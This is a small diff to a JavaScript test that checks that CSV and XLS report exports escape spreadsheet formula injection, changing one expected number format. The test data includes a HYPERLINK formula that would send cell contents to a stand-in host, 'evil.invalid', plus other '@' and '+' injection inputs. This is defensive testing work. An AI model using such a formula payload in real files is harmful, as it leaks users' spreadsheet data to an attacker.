@@ -26,7 +26,7 @@ test('a workflow named as a formula reaches neither the CSV nor the workbook as 
   };
   const csv = reportCsv(record);
   assert.ok(csv.includes('"\'=HYPERLINK(""http://evil.invalid/?d=""&A1,""open"")","3","-4"'), csv);
-  assert.ok(csv.includes('"\'@model","\'+p","9","1"'), csv);
+  assert.ok(csv.includes('"\'@model","\'+p","9","1.0000"'), csv);
   const xls = reportXls(record);
   assert.ok(xls.includes('<td>&#39;=HYPERLINK('), xls);
   assert.ok(xls.includes('<td>-4</td>'), xls);
